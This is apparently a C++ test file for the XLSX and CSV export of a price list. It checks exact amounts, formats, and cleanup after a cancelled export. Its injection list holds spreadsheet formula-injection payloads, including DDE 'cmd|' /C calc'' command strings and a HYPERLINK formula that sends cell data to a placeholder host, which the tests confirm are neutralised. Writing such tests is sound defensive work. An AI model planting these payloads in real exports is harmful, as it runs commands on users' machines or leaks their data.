// The export of a list as a spreadsheet reads it: the workbook read back by openpyxl (a reader
// of its own, not our writer) for values, kinds of cell and the absence of formulas, the CSV for
// the apostrophe that keeps a formula as text; the values come from a real table through the db
// layer, so an amount on its way from the engine to the cell is checked whole.
#include "TestPaths.h"
#include "db/Database.h"
#include "db/Decimal.h"
#include "db/Query.h"
#include "db/Transaction.h"
#include "support/TestDatabase.h"

#include <velkora/kit/Esportazione.h>

#include <QDate>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTemporaryDir>

#include <gtest/gtest.h>

using namespace velkora;
using kit::ColonnaEsportazione;

namespace {

// The reader of the workbook: every cell of the first sheet as [kind, value, number format],
// the frozen cell, whether the heading is bold and the widths of the columns. A number is
// printed with the decimals of its format, so that the double it became is compared as the
// amount it stands for.
const char* const kLettore = R"(
import json, re, sys, openpyxl
# Control characters are stored as _xHHHH_, which a spreadsheet shows as the character.
def sx(t):
    return re.sub(r'_x([0-9A-Fa-f]{4})_', lambda m: chr(int(m.group(1), 16)), t)
wb = openpyxl.load_workbook(sys.argv[1])
ws = wb.worksheets[0]
def testo(c):
    if c.value is None:
        return None
    if c.data_type == 'n':
        fmt = c.number_format
        dec = len(fmt.split('.')[1]) if '.' in fmt else 0
        return '%.*f' % (dec, c.value)
    if c.data_type == 'd':
        return c.value.strftime('%Y-%m-%d %H:%M:%S')
    return sx(c.value)
celle = [[[c.data_type, testo(c), c.number_format] for c in r] for r in ws.iter_rows()]
print(json.dumps({
    'foglio': ws.title,
    'congelato': ws.freeze_panes,
    'grassetto': all(c.font.b for c in ws[1]),
    'larghezze': [round(ws.column_dimensions[chr(65 + i)].width) for i in range(ws.max_column)],
    'celle': celle,
}))
)";

QJsonObject leggiCartella(const QString& file)
{
    QProcess lettore;
    // Debian's openpyxl belongs to the system's Python, not to another one first on the path.
    lettore.start(QStringLiteral("/usr/bin/python3"),
                  {QStringLiteral("-c"), QString::fromUtf8(kLettore), file});
    EXPECT_TRUE(lettore.waitForFinished(60000));
    const QByteArray uscita = lettore.readAllStandardOutput();
    EXPECT_EQ(lettore.exitCode(), 0) << lettore.readAllStandardError().toStdString();
    return QJsonDocument::fromJson(uscita).object();
}

std::string t(const QJsonValue& v)
{
    return v.isString() ? v.toString().toStdString()
                        : QJsonDocument(QJsonArray{v}).toJson(QJsonDocument::Compact).toStdString();
}

// The texts a spreadsheet would run as formulas, and the kinds of them met in the wild.
const char* const kIniezioni[] = {
    "=SOMMA(A1:A9)",
    "=HYPERLINK(\"http://esempio.invalid/?\"&A1;\"Clicca\")",
    "+1+cmd|' /C calc'!A0",
    "-2+3",
    "@SUM(1+1)*cmd|' /C calc'!A0",
    "\t=1+1",
    "\r=1+1",
};

class EsportazioneTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        ASSERT_TRUE(cartella.isValid());
        test::attach(database, test::copyTemplate(cartella.filePath(QStringLiteral("prova.fdb"))));
        test::exec(database, QStringLiteral("CREATE TABLE LISTINO (CODICE INTEGER, DESCRIZIONE "
                                            "VARCHAR(80), IMPORTO NUMERIC(18,4), GIORNO DATE)"));
    }
    void TearDown() override { database.detach(); }

    void inserisci(int codice, const QString& descrizione, const char* importo, const QDate& giorno)
    {
        db::Transaction t(&database);
        db::Query q(&database, &t);
        q.add(QStringLiteral("INSERT INTO LISTINO (CODICE, DESCRIZIONE, IMPORTO, GIORNO) VALUES "
                             "(:C, :D, :I, :G)"));
        q.setParam(QStringLiteral("C"), codice);
        q.setParam(QStringLiteral("D"), descrizione.isNull() ? QVariant() : QVariant(descrizione));
        q.setParam(QStringLiteral("I"),
                   importo ? QVariant::fromValue(*db::Decimal::fromString(QString::fromLatin1(importo)))
                           : QVariant());
        q.setParam(QStringLiteral("G"), giorno.isValid() ? QVariant(giorno) : QVariant());
        q.execSql();
        t.commit();
    }

    std::vector<kit::RigaEsportazione> righe()
    {
        db::Transaction t(&database);
        db::Query q(&database, &t);
        q.add(QStringLiteral("SELECT CODICE, DESCRIZIONE, IMPORTO, GIORNO FROM LISTINO ORDER BY CODICE"));
        q.open();
        std::vector<kit::RigaEsportazione> tutte;
        for (; !q.eof(); q.next())
            tutte.push_back({q.value(0), q.value(1), q.value(2), q.value(3)});
        return tutte;
    }

    static std::vector<ColonnaEsportazione> colonne()
    {
        return {{QStringLiteral("CODICE"), QStringLiteral("Codice"), ColonnaEsportazione::Tipo::Numero, 0, 60},
                {QStringLiteral("DESCRIZIONE"), QStringLiteral("Descrizione"), ColonnaEsportazione::Tipo::Testo, 0, 320},
                {QStringLiteral("IMPORTO"), QStringLiteral("Importo"), ColonnaEsportazione::Tipo::Numero, 4, 110},
                // A date column a window describes as text: its days are still dates.
                {QStringLiteral("GIORNO"), QStringLiteral("Data"), ColonnaEsportazione::Tipo::Testo, 0, 80}};
    }

    QTemporaryDir cartella;
    db::Database database;
};

// Amounts at the limits of NUMERIC(18,4): those a spreadsheet number holds whole are numbers
// with the column's four decimals, those it would round are text with every digit; texts that
// look like formulas are plain strings; accents, dates and empty cells as they are.
TEST_F(EsportazioneTest, TheWorkbookReadsBackExactWithNoFormula)
{
    struct Caso
    {
        const char* importo;
        const char* tipo; // the kind of cell openpyxl reads: n number, s string
        const char* letto;
    };
    const Caso casi[] = {
        {"99999999999999.9999", "s", "99999999999999,9999"},
        {"-99999999999999.9999", "s", "-99999999999999,9999"},
        {"-922337203685477.5808", "s", "-922337203685477,5808"},
        {"922337203685477.5807", "s", "922337203685477,5807"},
        {"123456789012.3456", "s", "123456789012,3456"},       // 16 digits
        {"99999999999.9999", "n", "99999999999.9999"},         // 15 digits
        {"-1234567890.1234", "n", "-1234567890.1234"},
        {"10000000000000.0000", "n", "10000000000000.0000"}, // 18 digits, one significant
        {"0.0001", "n", "0.0001"},
        {"-0.0001", "n", "-0.0001"},
        {"0.1000", "n", "0.1000"},
        {"0", "n", "0.0000"},
        {nullptr, "n", ""},
    };
    int codice = 0;
    std::vector<const Caso*> inseriti;
    for (const Caso& c : casi) {
        ++codice;
        inserisci(codice, QStringLiteral("Articolo %1 è già qui").arg(codice), c.importo,
                  QDate(2024, 2, 29));
        inseriti.push_back(&c);
    }
    for (const char* iniezione : kIniezioni)
        inserisci(++codice, QString::fromUtf8(iniezione), "1.0000", QDate());
    inserisci(++codice, QString(), "2.0000", QDate(1900, 3, 1));

    const QString file = cartella.filePath(QStringLiteral("Listino prezzi.xlsx"));
    QString errore;
    ASSERT_EQ(kit::scriviXlsx(file, QStringLiteral("Listino: prezzi/2024"), colonne(), righe(),
                              &errore),
              kit::EsitoEsportazione::Scritto)
        << errore.toStdString();
    const QJsonObject letta = leggiCartella(file);
    ASSERT_FALSE(letta.isEmpty());
    EXPECT_EQ(letta[QStringLiteral("foglio")].toString(), QStringLiteral("Listino  prezzi 2024"));
    EXPECT_EQ(letta[QStringLiteral("congelato")].toString(), QStringLiteral("A2"));
    EXPECT_TRUE(letta[QStringLiteral("grassetto")].toBool());
    EXPECT_EQ(QJsonDocument(letta[QStringLiteral("larghezze")].toArray()).toJson(QJsonDocument::Compact),
              QByteArray("[9,46,16,12]"));

    const QJsonArray celle = letta[QStringLiteral("celle")].toArray();
    ASSERT_EQ(celle.size(), codice + 1);
    auto cella = [&](int riga, int colonna) {
        return celle.at(riga).toArray().at(colonna).toArray();
    };
    EXPECT_EQ(t(cella(0, 0).at(1)), (QStringLiteral("Codice")).toStdString());
    EXPECT_EQ(t(cella(0, 3).at(1)), (QStringLiteral("Data")).toStdString());

    for (int r = 1; r <= codice; ++r) {
        SCOPED_TRACE(QJsonDocument(celle.at(r).toArray()).toJson(QJsonDocument::Compact).toStdString());
        for (int c = 0; c < 4; ++c)
            EXPECT_NE(cella(r, c).at(0).toString(), QStringLiteral("f"));
        EXPECT_EQ(t(cella(r, 0).at(0)), (QStringLiteral("n")).toStdString());
        EXPECT_EQ(t(cella(r, 0).at(1)), (QString::number(r)).toStdString());
    }
    for (size_t i = 0; i < inseriti.size(); ++i) {
        const int r = static_cast<int>(i) + 1;
        SCOPED_TRACE(inseriti[i]->importo ? inseriti[i]->importo : "NULL");
        if (!inseriti[i]->importo) {
            EXPECT_TRUE(cella(r, 2).at(1).isNull());
            continue;
        }
        EXPECT_EQ(t(cella(r, 2).at(0)), (QString::fromLatin1(inseriti[i]->tipo)).toStdString());
        EXPECT_EQ(t(cella(r, 2).at(1)), (QString::fromLatin1(inseriti[i]->letto)).toStdString());
        if (QByteArray(inseriti[i]->tipo) == "n") {
            EXPECT_EQ(t(cella(r, 2).at(2)), (QStringLiteral("#,##0.0000")).toStdString());
        }
        EXPECT_EQ(t(cella(r, 1).at(1)), (QStringLiteral("Articolo %1 è già qui").arg(r)).toStdString());
        EXPECT_EQ(t(cella(r, 3).at(0)), (QStringLiteral("d")).toStdString());
        EXPECT_EQ(t(cella(r, 3).at(1)), (QStringLiteral("2024-02-29 00:00:00")).toStdString());
        EXPECT_EQ(t(cella(r, 3).at(2)), (QStringLiteral("dd/mm/yyyy")).toStdString());
    }
    int r = static_cast<int>(inseriti.size()) + 1;
    for (const char* iniezione : kIniezioni) {
        SCOPED_TRACE(iniezione);
        EXPECT_EQ(t(cella(r, 1).at(0)), (QStringLiteral("s")).toStdString());
        EXPECT_EQ(t(cella(r, 1).at(1)), (QString::fromUtf8(iniezione)).toStdString());
        EXPECT_TRUE(cella(r, 3).at(1).isNull());
        ++r;
    }
    EXPECT_TRUE(cella(r, 1).at(1).isNull());
    EXPECT_EQ(t(cella(r, 3).at(1)), (QStringLiteral("1900-03-01 00:00:00")).toStdString());
}

// In the CSV a text that a spreadsheet would run gets the apostrophe that keeps it text; an
// amount of a number column keeps its sign, and a text that only looks harmless stays as it is.
TEST_F(EsportazioneTest, TheCsvKeepsFormulasAsText)
{
    int codice = 0;
    for (const char* iniezione : kIniezioni)
        inserisci(codice++, QString::fromUtf8(iniezione), "-12.5000", QDate(2024, 12, 31));
    inserisci(codice++, QStringLiteral("Caffè; \"macinato\""), "-0.0001", QDate());
    inserisci(codice++, QStringLiteral("a=b"), nullptr, QDate());

    const QString file = cartella.filePath(QStringLiteral("listino.csv"));
    QString errore;
    ASSERT_EQ(kit::scriviCsv(file, colonne(), righe(), &errore), kit::EsitoEsportazione::Scritto)
        << errore.toStdString();
    QFile letto(file);
    ASSERT_TRUE(letto.open(QIODevice::ReadOnly));
    const QByteArray byte = letto.readAll();
    ASSERT_TRUE(byte.startsWith("\xEF\xBB\xBF"));
    const QString testo = QString::fromUtf8(byte.mid(3));
    EXPECT_EQ(testo.toStdString(),
              QStringLiteral("Codice;Descrizione;Importo;Data\r\n"
                             "0;'=SOMMA(A1:A9);-12,5000;31/12/2024\r\n"
                             "1;\"'=HYPERLINK(\"\"http://esempio.invalid/?\"\"&A1;\"\"Clicca\"\")\";"
                             "-12,5000;31/12/2024\r\n"
                             "2;'+1+cmd|' /C calc'!A0;-12,5000;31/12/2024\r\n"
                             "3;'-2+3;-12,5000;31/12/2024\r\n"
                             "4;'@SUM(1+1)*cmd|' /C calc'!A0;-12,5000;31/12/2024\r\n"
                             "5;'\t=1+1;-12,5000;31/12/2024\r\n"
                             "6;\"'\r=1+1\";-12,5000;31/12/2024\r\n"
                             "7;\"Caffè; \"\"macinato\"\"\";-0,0001;\r\n"
                             "8;a=b;;\r\n")
                  .toStdString());

    // The list of texts alone (every column text) neutralises as well.
    const QByteArray semplice = kit::testoCsv({QStringLiteral("Nota")},
                                              {{QStringLiteral("=1+1")}, {QStringLiteral("-5")}});
    EXPECT_EQ(semplice, QByteArray("\xEF\xBB\xBFNota\r\n'=1+1\r\n'-5\r\n"));
}

// A cancelled export, and one that fails, leave the file that was there as it was and no
// half-written file beside it.
TEST_F(EsportazioneTest, ACancelledExportLeavesNoFileBehind)
{
    std::vector<kit::RigaEsportazione> molte;
    for (int i = 0; i < 2000; ++i)
        molte.push_back({i, QStringLiteral("Riga %1").arg(i), QVariant::fromValue(db::Decimal(i, 2)),
                         QDate(2024, 1, 1)});
    for (const char* nome : {"elenco.xlsx", "elenco.csv"}) {
        SCOPED_TRACE(nome);
        const QString file = cartella.filePath(QString::fromLatin1(nome));
        {
            QFile vecchio(file);
            ASSERT_TRUE(vecchio.open(QIODevice::WriteOnly));
            vecchio.write("vecchio");
        }
        qsizetype chiamate = 0;
        const kit::AvanzamentoEsportazione annulla = [&](qsizetype fatte, qsizetype totale) {
            EXPECT_EQ(totale, 2000);
            EXPECT_LE(fatte, totale);
            return ++chiamate < 3; // Annulla pressed while the third stretch is written
        };
        QString errore;
        const kit::EsitoEsportazione esito =
            QByteArray(nome).endsWith(".csv")
                ? kit::scriviCsv(file, colonne(), molte, &errore, annulla)
                : kit::scriviXlsx(file, QStringLiteral("Elenco"), colonne(), molte, &errore, annulla);
        EXPECT_EQ(esito, kit::EsitoEsportazione::Annullato);
        EXPECT_EQ(chiamate, 3);
        QFile letto(file);
        ASSERT_TRUE(letto.open(QIODevice::ReadOnly));
        EXPECT_EQ(letto.readAll(), QByteArray("vecchio"));
    }
    // The rows' source failing after its first stretch (the database went away): the export
    // stops as if cancelled, the file as it was.
    for (const char* nome : {"elenco.xlsx", "elenco.csv"}) {
        SCOPED_TRACE(nome);
        const QString file = cartella.filePath(QString::fromLatin1(nome));
        kit::SorgenteEsportazione sorgente;
        sorgente.totale = 2000;
        int stretti = 0;
        sorgente.prossime = [&](std::vector<kit::RigaEsportazione>& righe) {
            righe.assign(molte.begin(), molte.begin() + 700);
            return ++stretti < 2;
        };
        QString errore;
        const kit::EsitoEsportazione esito =
            QByteArray(nome).endsWith(".csv")
                ? kit::scriviCsv(file, colonne(), sorgente, &errore)
                : kit::scriviXlsx(file, QStringLiteral("Elenco"), colonne(), sorgente, &errore);
        EXPECT_EQ(esito, kit::EsitoEsportazione::Annullato);
        QFile letto(file);
        ASSERT_TRUE(letto.open(QIODevice::ReadOnly));
        EXPECT_EQ(letto.readAll(), QByteArray("vecchio"));
    }
    // A folder that does not exist: an error with the reason, nothing written.
    QString errore;
    EXPECT_EQ(kit::scriviXlsx(cartella.filePath(QStringLiteral("manca/elenco.xlsx")),
                              QStringLiteral("Elenco"), colonne(), molte, &errore),
              kit::EsitoEsportazione::Errore);
    EXPECT_TRUE(errore.contains(QStringLiteral("manca"))) << errore.toStdString();
    EXPECT_EQ(QDir(cartella.path()).entryList(QDir::Files | QDir::NoDotAndDotDot),
              (QStringList{QStringLiteral("elenco.csv"), QStringLiteral("elenco.xlsx"),
                           QStringLiteral("prova.fdb")}));
}

} // namespace
